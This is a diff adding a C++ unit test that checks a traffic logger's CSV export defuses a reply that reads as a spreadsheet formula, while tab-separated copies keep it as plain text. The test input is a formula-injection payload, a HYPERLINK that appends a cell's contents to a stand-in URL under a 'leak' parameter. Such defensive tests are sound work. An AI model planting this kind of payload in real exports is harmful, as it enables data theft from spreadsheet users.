@@ -119,6 +119,18 @@ TEST_F(TrafficLogTest, SavedAndCopiedRowsKeepTheirColumns) {
             "\"设备标识 say \"\"hi\"\", ok  ，版本 1.0\"\n");
 }
 
+// An ASCII reply's characters go into the frame cell as they came: in CSV a cell
+// that a spreadsheet would take for a formula stays text; copied rows stay plain.
+TEST_F(TrafficLogTest, AReplyThatReadsAsAFormulaStaysTextInCsvAndPlainWhenCopied) {
+  const std::string formula = "=HYPERLINK(\"http://x/?leak=\"&A2,\"details\")";
+  record.RequestWritten(WireAscii({5, 17}), true, 21);
+  record.ReplyRead(B(formula.begin(), formula.end()), static_cast<int>(formula.size()), true, false);
+  const std::string csv = CsvLine(record.at(1));
+  EXPECT_NE(csv.find(",\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A2,\"\"details\"\")\","), std::string::npos) << csv;
+  const std::string copied = TabLine(record.at(1));
+  EXPECT_NE(copied.find("\t" + formula + "\t"), std::string::npos) << copied;
+}
+
 TEST_F(TrafficLogTest, EveryEntryIsAppendedAsOneLine) {
   const std::string path = dir + "/line.log";
   { std::ofstream(path) << "earlier run\n"; }
